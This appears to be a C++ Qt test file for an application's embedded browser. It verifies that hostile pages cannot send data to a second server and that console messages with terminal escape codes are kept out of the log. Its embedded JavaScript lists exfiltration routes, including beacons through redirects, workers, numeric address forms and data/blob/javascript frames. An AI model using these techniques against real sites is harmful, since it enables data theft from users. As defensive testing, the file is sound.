// The browser window against a hostile host: each of its pages tries another way to reach a
// second server (a picture, a worker, a beacon through the host's own redirect, a number form of
// the address...). The second server logs whatever reaches it and must log nothing; each page
// proves it ran by a request to its own host after the attempt.

#include <curl/curl.h>

#include <QApplication>
#include <QHostAddress>
#include <QMutex>
#include <QTemporaryDir>
#include <QWebEngineView>
#include <clocale>

#include "console/browser/browser_dialog.h"
#include "console/browser/web_view.h"
#include "tests/console/dialogs_test_support.h"
#include "tests/console/hostile_web_servers.h"

using namespace tavrin;
using namespace tavrin::console;
using namespace tavrin::test;

namespace {

// The page's words for the other server: @O@ its origin, @OH@ address:port, @OA@ its address
// alone, @DEC@ @OCT@ @HEX@ that address as one number, in octal parts and in hexadecimal, @P@
// the port, @H@ the host's own address:port.
QByteArray Fill(QString text, const QString& host, const QString& other, int port) {
    const quint32 n = QHostAddress(other).toIPv4Address();
    QStringList octal, hex;
    for (int shift = 24; shift >= 0; shift -= 8) {
        octal << QStringLiteral("0") + QString::number((n >> shift) & 0xFF, 8);
        hex << QStringLiteral("0x") + QString::number((n >> shift) & 0xFF, 16);
    }
    const QString p = QString::number(port);
    text.replace(QStringLiteral("@OH@"), other + QLatin1Char(':') + p)
        .replace(QStringLiteral("@O@"), QStringLiteral("http://") + other + QLatin1Char(':') + p)
        .replace(QStringLiteral("@OA@"), other)
        .replace(QStringLiteral("@DEC@"), QString::number(n))
        .replace(QStringLiteral("@OCT@"), octal.join(QLatin1Char('.')))
        .replace(QStringLiteral("@HEX@"), hex.join(QLatin1Char('.')))
        .replace(QStringLiteral("@P@"), p)
        .replace(QStringLiteral("@H@"), host + QLatin1Char(':') + p);
    return text.toUtf8();
}

// What a worker script tries: a POST with a body, a WebSocket and a script from elsewhere; then
// it shows it ran.
const char* const kWorkerScript =
    "fetch('@O@/worker-fetch', {method: 'POST', body: 'secret', mode: 'no-cors'})"
    "  .catch(() => {});\n"
    "try { new WebSocket('ws://@OH@/worker-ws'); } catch (e) {}\n"
    "try { importScripts('@O@/worker-import.js'); } catch (e) {}\n"
    "fetch('/ran-worker');\n";

WebBrowerDlg* Open(CplayerGUIDlg* main, const char* page) {
    main->state().browserPage = page;
    auto* w = new WebBrowerDlg(main);
    w->show();
    return w;
}

// Every message Qt logs while a case runs (the engine's console messages are among them).
QMutex g_logMutex;
QStringList g_log;
void Record(QtMsgType, const QMessageLogContext&, const QString& text) {
    QMutexLocker lock(&g_logMutex);
    g_log << text;
}

}  // namespace

class BrowserOriginTest : public QObject {
    Q_OBJECT
  private slots:
    void nothingReachesAnotherServer_data();
    void nothingReachesAnotherServer();
    void consoleMessagesReachNoTerminal();
};

void BrowserOriginTest::nothingReachesAnotherServer_data() {
    QTest::addColumn<QString>("page");     // the start page's HTML
    QTest::addColumn<QStringList>("ran");  // requests to the host that show the attempt was made

    const QStringList page{QStringLiteral("/ran-page")};
    const auto script = [](const QString& code) {
        return QStringLiteral("<!doctype html><body><script>\n%1\nfetch('/ran-page');\n</script>")
            .arg(code);
    };
    QTest::newRow("picture") << script("new Image().src = '@O@/img';") << page;
    QTest::newRow("fetch and XHR")
        << script(
               "fetch('@O@/fetch', {method: 'POST', body: 'secret', mode: 'no-cors'})"
               "  .catch(() => {});\n"
               "const x = new XMLHttpRequest(); x.open('POST', '@O@/xhr');\n"
               "try { x.send('secret'); } catch (e) {}")
        << page;
    QTest::newRow("WebSocket") << script("try { new WebSocket('ws://@OH@/ws'); } catch (e) {}")
                               << page;
    QTest::newRow("EventSource") << script("new EventSource('@O@/events');") << page;
    QTest::newRow("user info")
        << script(
               "new Image().src = 'http://@H@@@OH@/a';\n"
               "fetch('http://admin:123456@@OH@/b', {mode: 'no-cors'}).catch(() => {});")
        << page;
    QTest::newRow("number forms")
        << script(
               "for (const a of ['@DEC@', '@OCT@', '@HEX@', '[::ffff:@OA@]'])\n"
               "  new Image().src = 'http://' + a + ':@P@/n';")
        << page;
    QTest::newRow("data, blob and javascript frames")
        << script(
               "for (const src of ['data:text/html,<img src=@O@/data>',\n"
               "    URL.createObjectURL(new Blob(['<img src=@O@/blob>'], {type: 'text/html'})),\n"
               "    \"javascript:'<img src=@O@/js>'\"]) {\n"
               "  const f = document.createElement('iframe'); f.src = src;\n"
               "  document.body.appendChild(f);\n"
               "}")
        << page;
    QTest::newRow("meta refresh")
        << QStringLiteral(
               "<!doctype html><meta http-equiv=refresh content=\"0;url=@O@/meta\">"
               "<script>fetch('/ran-page');</script>")
        << page;
    QTest::newRow("form") << QStringLiteral(
                                 "<!doctype html><body><form id=f method=post action=\"@O@/form\">"
                                 "<input name=a value=secret></form><script>fetch('/ran-page')"
                                 ".then(() => document.getElementById('f').submit());</script>")
                          << page;
    QTest::newRow("ping")
        << QStringLiteral(
               "<!doctype html><body><a id=a href=\"/ran-ping\" ping=\"@O@/ping\">x</a>"
               "<script>document.getElementById('a').click();</script>")
        << QStringList{"/ran-ping"};
    QTest::newRow("preconnect, prefetch, preload")
        << QStringLiteral(
               "<!doctype html><link rel=preconnect href=\"@O@\">"
               "<link rel=dns-prefetch href=\"@O@\">"
               "<link rel=prefetch href=\"@O@/prefetch\">"
               "<link rel=preload as=script href=\"@O@/preload.js\">"
               "<script>fetch('/ran-page');</script>")
        << page;
    QTest::newRow("dedicated worker")
        << script("new Worker('/worker.js');") << QStringList{"/ran-page", "/ran-worker"};
    // Refused as a whole: its script is never fetched.
    QTest::newRow("shared worker") << script("new SharedWorker('/worker.js');") << page;
    for (const char* code : {"307", "302"})
        QTest::addRow("beacon through the host's %s", code)
            << script(QStringLiteral("navigator.sendBeacon('/redir?code=%1&to=' +\n"
                                     "  encodeURIComponent('@O@/beacon'), 'secret');")
                          .arg(QLatin1String(code)))
            << QStringList{"/ran-page", "/redir"};
    QTest::newRow("keepalive fetch through the host's 307")
        << script(
               "fetch('/redir?code=307&to=' + encodeURIComponent('@O@/keepalive'),\n"
               "  {method: 'POST', body: 'secret', keepalive: true, mode: 'no-cors'})"
               "  .catch(() => {});")
        << QStringList{"/ran-page", "/redir"};
    QTest::newRow("fetch through the host's 302")
        << script(
               "fetch('/redir?code=302&to=' + encodeURIComponent('@O@/fetch'),\n"
               "  {mode: 'no-cors'}).catch(() => {});")
        << QStringList{"/ran-page", "/redir"};
}

void BrowserOriginTest::nothingReachesAnotherServer() {
    QFETCH(QString, page);
    QFETCH(QStringList, ran);
    const QString hostAddress = FreeLoopbackAddress();
    const QString otherAddress = FreeLoopbackAddress();
    const int port = TestHttpPort();
    HostilePageHost host;
    LoggingServer other;
    QVERIFY(host.listen(hostAddress, port));
    QVERIFY(other.listen(otherAddress, port));
    host.setPage(QStringLiteral("/attack.htm"), Fill(page, hostAddress, otherAddress, port));
    host.setPage(QStringLiteral("/worker.js"),
                 Fill(QString::fromLatin1(kWorkerScript), hostAddress, otherAddress, port));
    BoxRecorder recorder;
    auto main = MainWindowFor(hostAddress);
    QPointer<WebBrowerDlg> w = Open(main.get(), "attack.htm");
    for (const QString& path : ran)
        QTRY_VERIFY2_WITH_TIMEOUT(host.saw(path), qPrintable(host.requests().join('\n')), 20000);
    // Time for what the page sent on the way (a beacon is sent when the engine likes).
    QTest::qWait(1500);
    QVERIFY2(other.log().isEmpty(), qPrintable(other.log().join('\n')));
    delete w.data();
}

void BrowserOriginTest::consoleMessagesReachNoTerminal() {
    const QString hostAddress = FreeLoopbackAddress();
    HostilePageHost host;
    QVERIFY(host.listen(hostAddress, TestHttpPort()));
    host.setPage(QStringLiteral("/attack.htm"),
                 "<!doctype html><script>\n"
                 "for (const f of [console.error, console.warn, console.info, console.log])\n"
                 "  f('page says \\x1b]0;title\\x07\\x1b[2J\\x1b[31mred\\r\\x08');\n"
                 "fetch('/ran-page');\n</script>");
    auto main = MainWindowFor(hostAddress);
    {
        QMutexLocker lock(&g_logMutex);
        g_log.clear();
    }
    const QtMessageHandler before = qInstallMessageHandler(Record);
    QPointer<WebBrowerDlg> w = Open(main.get(), "attack.htm");
    QTRY_VERIFY_WITH_TIMEOUT(host.saw(QStringLiteral("/ran-page")), 20000);
    QTest::qWait(500);
    qInstallMessageHandler(before);
    QMutexLocker lock(&g_logMutex);
    for (const QString& line : g_log) {
        QVERIFY2(!line.contains(QStringLiteral("page says")),
                 qPrintable(line.toUtf8().toPercentEncoding()));
        for (const QChar c : line) QVERIFY2(c.unicode() >= 0x20 || c == '\n', qPrintable(line));
    }
    delete w.data();
}

int main(int argc, char** argv) {
    std::setlocale(LC_ALL, "");
    curl_global_init(CURL_GLOBAL_DEFAULT);
    const auto webProxy = PrepareWebEngineForUser();
    QTemporaryDir registry;  // never the user's own settings: the engine's defaults
    qputenv("TAVRIN_REGISTRY_ROOT", registry.path().toLocal8Bit());
    QApplication app(argc, argv);
    BrowserOriginTest test;
    const int code = QTest::qExec(&test, argc, argv);
    curl_global_cleanup();
    return code;
}

#include "browser_origin_test.moc"
